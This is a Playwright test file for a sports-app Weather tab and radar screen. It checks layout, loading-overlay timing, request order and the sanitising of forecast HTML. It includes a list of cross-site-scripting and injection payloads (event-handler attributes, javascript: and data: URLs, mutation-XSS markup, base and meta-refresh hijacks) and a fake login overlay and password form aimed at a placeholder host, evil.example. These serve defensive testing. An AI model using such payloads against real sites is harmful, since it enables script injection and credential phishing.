/*
 * Exercises the Weather tab and its radar screen against forecast answers that the tests control.
 * Some tests let the demo feed answer, while others replace, delay or withhold the answer through
 * a route on the forecast path. Handlers and listeners are registered before the step that
 * triggers the request, since a late one would miss it. Checks then read the forecast area, the
 * loading overlay and the list of requests sent.
 */
import type { Page, Route } from '@playwright/test';
import { expectAccessible } from './axe.ts';
import { expect, test } from './fixtures.ts';
import {
  answerRadarSite,
  dragDown,
  feedAnswer,
  openTab,
  recordFeedRequests,
  tab,
  tabBar,
  title,
} from './page-helpers.ts';

const RADAR_LOOP = 'https://radar.weather.gov/Conus/Loop/centgrtlakes_loop.gif';
const weather = (page: Page) => page.locator('.page-weather');
const radar = (page: Page) => page.locator('.page-weather-radar');
const forecastArea = (page: Page) => weather(page).locator('.weather-forecast');
const overlay = (page: Page) => page.locator('.q-loading');
/**
 * Compares the path alone, so host and query string play no part; `/forecast/` matches and
 * `/forecast` does not.
 */
const isForecastAddress = (url: URL) => url.pathname === '/forecast/';
const isForecast = (url: string) => isForecastAddress(new URL(url));

async function openWeatherTab(page: Page): Promise<void> {
  await page.goto('./');
  await openTab(page, 'Weather');
}

/**
 * Answers the forecast requests with what `answer` gives at the time of each, or lets the demo
 * feed answer where it gives undefined.
 */
async function answerForecast(page: Page, answer: () => unknown): Promise<void> {
  // `answer` runs once per request, so a test can change a variable between visits and get another
  // body from this one route. Undefined alone passes the request on; other values, such as 7 or an
  // array, are fulfilled as they are.
  await page.route(isForecastAddress, (route) => {
    const body = answer();
    if (body === undefined) return route.continue();
    return route.fulfill(feedAnswer(body));
  });
}

/** Leaves the Weather tab and comes back, which fetches the forecast again; waits for its answer. */
async function visitWeatherAgain(page: Page): Promise<void> {
  await openTab(page, 'Staff', 'Athletic Staff');
  // The wait starts before the tab is opened, because a quick answer could otherwise arrive before
  // anyone listens. It is awaited after the tap for the same reason: awaiting it here would block
  // the tap that causes the request.
  const answered = page.waitForResponse((response) => isForecast(response.url()));
  await openTab(page, 'Weather');
  await answered;
  // The response arriving does not mean the page has handled it; the overlay's removal is the
  // later sign that callers rely on.
  await overlay(page).waitFor({ state: 'detached' });
}

test('the Weather tab shows the town and the forecast with its tinted rows', async ({ page }) => {
  await openWeatherTab(page);
  await expect(weather(page).getByRole('button', { name: 'Open Radar' })).toBeVisible();
  await expect(weather(page).getByRole('heading', { level: 2 }).first()).toHaveText(
    'Harlowmere Current Conditions',
  );
  const rows = weather(page).locator('.point-forecast-7-day li');
  await expect(rows).toHaveCount(14);
  // The first two rows stand for the alternation: row 0 is tinted, row 1 is fully transparent.
  await expect(rows.nth(0)).toHaveCSS('background-color', 'rgb(239, 248, 253)');
  await expect(rows.nth(1)).toHaveCSS('background-color', 'rgba(0, 0, 0, 0)');
  const label = rows.nth(0).locator('.label');
  await expect(label).toHaveCSS('position', 'absolute');
  await expect(label).toHaveCSS('width', '80px');
  const [rowBox, labelBox, areaBox] = await Promise.all(
    [rows.nth(0), label, forecastArea(page)].map((item) => item.boundingBox()),
  );
  // The label must start within 85 pixels of its row's left edge. Being positioned absolutely, it
  // could otherwise be placed far from the row it names.
  expect(labelBox!.x).toBeLessThan(rowBox!.x + 85);
  // The area clips what it draws; the period names stand inside it.
  expect(labelBox!.x).toBeGreaterThanOrEqual(areaBox!.x);
  await expect(weather(page).locator('#header1')).toHaveCSS('background-color', 'rgb(6, 68, 126)');
  await expect(weather(page).locator('#lastUpdated')).toHaveCSS('font-size', '12px');
  await expect(overlay(page)).toHaveCount(0);

  const banners = weather(page).getByRole('img', { name: 'Sponsor' });
  await expect(banners).toHaveCount(2);
  const [top, button, bottom] = await Promise.all(
    [
      banners.first(),
      weather(page).getByRole('button', { name: 'Open Radar' }),
      banners.last(),
    ].map((item) => item.boundingBox()),
  );
  // Top edges must increase in this order, so one banner stands above the button and the other
  // below it.
  expect(top!.y).toBeLessThan(button!.y);
  expect(button!.y).toBeLessThan(bottom!.y);
  await expectAccessible(page);
});

test('nothing in the forecast fragment runs', async ({ page }) => {
  await page.goto('./');
  const answer = page.waitForResponse((response) => isForecast(response.url()));
  await tab(page, 'Weather').click();
  // Makes sure the raw answer really holds a script and handlers; if it had none, the checks below
  // would pass without proving anything. The dot does not match a line break, so the three must
  // follow each other on one line.
  expect(await (await answer).text()).toMatch(/<script>.*onmouseover=.*onclick=/);
  const conditions = weather(page).getByRole('heading', { level: 3 });
  await expect(conditions).toBeVisible();

  // The hover and the click would fire handlers left in the markup, so they come before the look
  // at `window`.
  await conditions.hover();
  await weather(page).locator('#lastUpdated').click();
  expect(await page.evaluate(() => 'forecastWidget' in window)).toBe(false);
  await expect(weather(page).locator('script, [onclick], [onmouseover]')).toHaveCount(0);
  await expect(weather(page).locator('#footer1 a').first()).toHaveAttribute('target', '_blank');
});

test('a pull shows the overlay and fetches the forecast again, as a visit does', async ({
  page,
}) => {
  await openWeatherTab(page);
  await expect(weather(page).locator('.point-forecast-7-day li').first()).toBeVisible();
  // The first visit's overlay has to be gone before the pull; otherwise the overlay seen later
  // could be left over from that visit.
  await overlay(page).waitFor({ state: 'detached' });
  // Recording starts after the first visit, so the list holds the requests of the pull alone.
  const sent = recordFeedRequests(page);
  let answer = () => {};
  // The promise runs its callback at once, so `answer` is already the resolver when the route is
  // set. The route waits on it, which keeps the overlay up for as long as the test needs to look
  // at it.
  const asked = new Promise<void>((resolve) => (answer = resolve));
  await page.route(isForecastAddress, async (route) => {
    await asked;
    await route.fulfill(feedAnswer({ forecast: '<p>Rain after the pull.</p>' }));
  });

  await dragDown(page, weather(page).locator('main'));
  await expect(overlay(page)).toContainText('Please wait...');
  // The comparison is exact: both banners and the forecast, in this order, with no further
  // request.
  await expect.poll(() => sent).toEqual(['weather top', 'weather bottom', '/forecast/']);
  answer();
  await expect(forecastArea(page)).toHaveText('Rain after the pull.');
  await expect(overlay(page)).toHaveCount(0);
});

test('Open Radar stacks the radar loop in the Weather tab, and back returns', async ({ page }) => {
  const asked = await answerRadarSite(page);
  await openWeatherTab(page);
  await expect(weather(page).locator('.point-forecast-7-day li').first()).toBeVisible();
  const forecasts: string[] = [];
  // Listening begins after the first forecast is drawn, so that request does not count: the list
  // must stay empty while the radar opens and hold one entry after going back.
  page.on('request', (request) => {
    if (isForecast(request.url())) forecasts.push(request.url());
  });

  await weather(page).getByRole('button', { name: 'Open Radar' }).click();
  await expect(title(page)).toHaveText('Weather Radar');
  const loop = radar(page).getByRole('img', { name: /radar loop/ });
  await expect(loop).toHaveAttribute('src', RADAR_LOOP);
  // The natural width stays 0 until the picture has loaded, so 600 shows that the loop arrived,
  // which the `src` attribute alone would not.
  await expect.poll(() => loop.evaluate((image: HTMLImageElement) => image.naturalWidth)).toBe(600);
  expect(asked).toEqual([RADAR_LOOP]);
  await expect(radar(page).getByRole('img', { name: 'Sponsor' })).toHaveCount(2);
  await expect(page.getByRole('button', { name: 'Call the athletic office' })).toHaveCount(0);
  await expect(page.getByRole('button', { name: 'Menu' })).toHaveCount(0);
  await expect(tabBar(page)).toBeVisible();
  // Stacking the radar must not fetch the forecast again; the return to Weather below does.
  expect(forecasts).toEqual([]);
  await expectAccessible(page);

  await page.getByRole('button', { name: 'Back' }).click();
  await expect(title(page)).toHaveText('Weather');
  await expect.poll(() => forecasts).toHaveLength(1);
  await expect(overlay(page)).toHaveCount(0);
});

test('on a weather screen of its own, the radar stacks on the root and back returns', async ({
  page,
}) => {
  await answerRadarSite(page);
  await page.goto('./#/weather');
  await expect(title(page)).toHaveText('Weather');
  // Opened by its address, the screen has no tab bar, so the radar goes on the root's stack here
  // and not on a tab's. The Menu button tells the two levels apart: gone on the radar, back on the
  // root.
  await expect(tabBar(page)).toHaveCount(0);
  await weather(page).getByRole('button', { name: 'Open Radar' }).click();
  await expect(title(page)).toHaveText('Weather Radar');
  await expect(page.getByRole('button', { name: 'Menu' })).toHaveCount(0);
  await page.getByRole('button', { name: 'Back' }).click();
  await expect(title(page)).toHaveText('Weather');
  await expect(page.getByRole('button', { name: 'Menu' })).toBeVisible();
});

test('the forecast stays inside its area, whatever classes it names', async ({ page }) => {
  // Set on the context and not on the page, so that it also covers a page which a link might open.
  await page.context().route('https://evil.example/**', (route) => route.abort());
  await answerForecast(page, () => ({
    forecast:
      '<p>Sunny, with a high near 52.</p>' +
      '<a class="fixed-full z-max" href="https://evil.example/x" download="x.html">&nbsp;</a>' +
      '<div class="fixed-full z-max bg-white column flex-center"><h2>Session expired</h2>' +
      '<a class="q-btn bg-primary text-white" href="https://evil.example/login">Log in again</a></div>',
  }));
  await openWeatherTab(page);
  const fakePage = forecastArea(page).locator('div.fixed-full');
  // The element has to be in the document; if it had been dropped, there would be no box to
  // compare with the area.
  await expect(fakePage).toBeAttached();
  await expect(overlay(page)).toHaveCount(0);

  const [area, fake] = await Promise.all(
    [forecastArea(page), fakePage].map((it) => it.boundingBox()),
  );
  // All four edges are compared, since a box may start inside the area and still spill over its
  // right or lower side.
  expect(fake!.x).toBeGreaterThanOrEqual(area!.x);
  expect(fake!.y).toBeGreaterThanOrEqual(area!.y);
  expect(fake!.x + fake!.width).toBeLessThanOrEqual(area!.x + area!.width);
  expect(fake!.y + fake!.height).toBeLessThanOrEqual(area!.y + area!.height);
  await expect(forecastArea(page).locator('a').first()).not.toHaveAttribute('download');

  // A tap where the user sees the Home tab opens Home.
  const home = await tab(page, 'Home').boundingBox();
  // A raw mouse click lands on whatever is on top at that point. A locator's click would first
  // wait until the tab itself could receive it, which is the very thing to be tested.
  await page.mouse.click(home!.x + home!.width / 2, home!.y + home!.height / 2);
  await expect(tab(page, 'Home')).toHaveAttribute('aria-selected', 'true');
});

/** Fragments a hostile forecast server could send. None may run, report or reach outside. */
const HOSTILE_FRAGMENTS = [
  '<style>body { display: none }</style><p>Rain</p>',
  '<style>@import url("https://evil.example/x.css");</style>',
  '<p style="color: red">Rain</p>',
  '<div style="position: fixed; inset: 0; background: url(https://evil.example/x.png)">x</div>',
  '<base href="https://evil.example/"><a href="/forecast">Details</a>',
  '<script>window.pwned = true</script>',
  '<script src="https://evil.example/x.js"></script>',
  '<p>unclosed <script>window.pwned = true',
  '<scr<script>ipt>window.pwned = true</script>',
  '<img src="x" onerror="window.pwned = true">',
  '<div onmouseover="window.pwned = true" onclick="window.pwned = true">Hover</div>',
  '<input autofocus onfocus="window.pwned = true">',
  '<body onload="window.pwned = true">Body</body>',
  '<details open ontoggle="window.pwned = true"><summary>More</summary>x</details>',
  '<svg onload="window.pwned = true"><script>window.pwned = true</script></svg>',
  '<svg><style>* { display: none }</style><a href="javascript:window.pwned = true"><text y="20">x</text></a></svg>',
  '<svg><animate onbegin="window.pwned = true" attributeName="x" dur="1s"/></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.pwned = true">',
  '<noscript><p title="</noscript><img src=x onerror=window.pwned=true>"></noscript>',
  '<textarea><img src=x onerror="window.pwned = true"></textarea>',
  '<title><img src=x onerror="window.pwned = true"></title>',
  '<template><img src=x onerror="window.pwned = true"></template>',
  '<form action="https://evil.example/"><input name="password"><button>Log in</button></form>',
  '<form><button formaction="javascript:window.pwned = true">Go</button></form>',
  '<meta http-equiv="refresh" content="0; url=https://evil.example/">',
  '<meta http-equiv="Content-Security-Policy" content="script-src *">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<iframe src="javascript:parent.pwned = true"></iframe>',
  '<iframe srcdoc="<script>parent.pwned = true</script>"></iframe>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<a href="javascript:window.pwned = true">Details</a>',
  '<a href=" JaVaScRiPt:window.pwned = true">Details</a>',
  '<a href="data:text/html,<script>parent.pwned = true</script>">Details</a>',
  '<a class="fixed-full z-max" href="https://evil.example/x">&nbsp;</a>',
  '<div class="absolute-full z-top bg-white">Session expired</div>',
  '<div class="fullscreen bg-white">Log in again</div>',
  '<div id="androidBridge">x</div><img name="cookie" src="x">',
  '<p title="a onclick=b">Temps 5 < 10 onset=3</p>',
];

test('no hostile fragment runs, styles the page or trips the page policy', async ({ page }) => {
  // A visit for each fragment.
  test.slow();
  // Installed before the page's own scripts, so that violations during start-up are collected too.
  await page.addInitScript(() => {
    const violations: string[] = [];
    Object.assign(window, { violations });
    document.addEventListener('securitypolicyviolation', (event) =>
      violations.push(`${event.violatedDirective} ${event.blockedURI}`),
    );
  });
  let fragment: string | undefined;
  // While `fragment` is undefined the expression is undefined as well, so the first visit gets the
  // demo feed's answer.
  await answerForecast(page, () => fragment && { forecast: fragment });
  await openWeatherTab(page);

  for (const hostile of HOSTILE_FRAGMENTS) {
    // Set before the visit, because the route reads it when the request arrives.
    fragment = hostile;
    await visitWeatherAgain(page);
    // Lists what is left of the fragment: names of elements that must not be there, and attributes
    // that are `style` or start with `on`. For example, a kept `<p style="color: red">` would give
    // `['style']`. An empty list is required, and the fragment serves as the failure message.
    const reached = await forecastArea(page).evaluate((area) =>
      [...area.querySelectorAll('*')].flatMap((element) => [
        ...(element.matches(
          'script, style, base, meta, link, iframe, object, embed, form, svg, math',
        )
          ? [element.localName]
          : []),
        ...element.getAttributeNames().filter((name) => name === 'style' || name.startsWith('on')),
      ]),
    );
    expect(reached, hostile).toEqual([]);
  }
  // The last fragment is still on show after the loop. Its text and title merely look like markup
  // and handlers, and must come through whole, so filtering by simple text patterns would fail
  // here.
  await expect(forecastArea(page).getByText('Temps 5 < 10 onset=3')).toHaveAttribute(
    'title',
    'a onclick=b',
  );
  // Violations add up and `pwned` stays once set, so for these two a single reading after the loop
  // covers the visits before it.
  expect(
    await page.evaluate(() => ({
      violations: (window as unknown as { violations: string[] }).violations,
      pwned: 'pwned' in window,
      bridge: 'androidBridge' in window,
      base: document.baseURI === location.href,
    })),
  ).toEqual({ violations: [], pwned: false, bridge: false, base: true });
  await expect(title(page)).toHaveText('Weather');
});

test('the overlay goes after its time when the forecast never comes, and the answer still shows', async ({
  page,
}) => {
  const held: Route[] = [];
  // The requests are kept and left open. `void` discards the number that `push` returns.
  await page.route(isForecastAddress, (route) => void held.push(route));
  // The clock must be replaced before the page loads, so that the overlay's timer runs on the one
  // the test can move.
  await page.clock.install();
  await page.goto('./');
  await tab(page, 'Weather').click();
  await expect(overlay(page)).toBeVisible();
  // Waiting for exactly one held request makes sure that `held[0]` belongs to the first visit.
  await expect.poll(() => held.length).toBe(1);

  // Moves the page's time on by ten seconds without waiting for them. No answer has come by then,
  // so the overlay can go only by its own timer.
  await page.clock.fastForward('00:10');
  await expect(overlay(page)).toHaveCount(0);
  await openTab(page, 'Staff', 'Athletic Staff');
  await openTab(page, 'Weather');

  // The first visit's answer, arriving now, still fills the area (the second never comes).
  await held[0]!.fulfill({
    json: { forecast: '<p>Late but sunny</p>' },
    headers: { 'Access-Control-Allow-Origin': '*' },
  });
  // The late answer was fulfilled by hand, so it had to carry the cross-origin header itself;
  // without it the browser would withhold a cross-origin answer from the page.
  await expect(forecastArea(page)).toHaveText('Late but sunny');
});

test('an answer that is not an object empties the forecast area and is logged', async ({
  page,
}) => {
  const logged: unknown[] = [];
  page.on('console', async (message) => {
    // Reads the logged value itself and not its text, so `[1, 2]` can be compared as an array.
    // This takes another round trip to the browser, which is why the check below polls.
    if (message.type() === 'log') logged.push(await message.args()[0]?.jsonValue());
  });
  let answer: unknown;
  await answerForecast(page, () => answer);
  await openWeatherTab(page);
  const rows = forecastArea(page).locator('li');

  for (const delivered of [[1, 2], 'Sunny', 7]) {
    // Each round first brings back the demo forecast and waits for its rows. Without that, the
    // area left empty by the previous value would satisfy the next check, whatever the new answer
    // did.
    answer = undefined;
    await visitWeatherAgain(page);
    await expect(rows.first()).toBeVisible();
    answer = delivered;
    await visitWeatherAgain(page);
    await expect(forecastArea(page)).toBeEmpty();
    await expect.poll(() => logged).toContainEqual(delivered);
  }
});
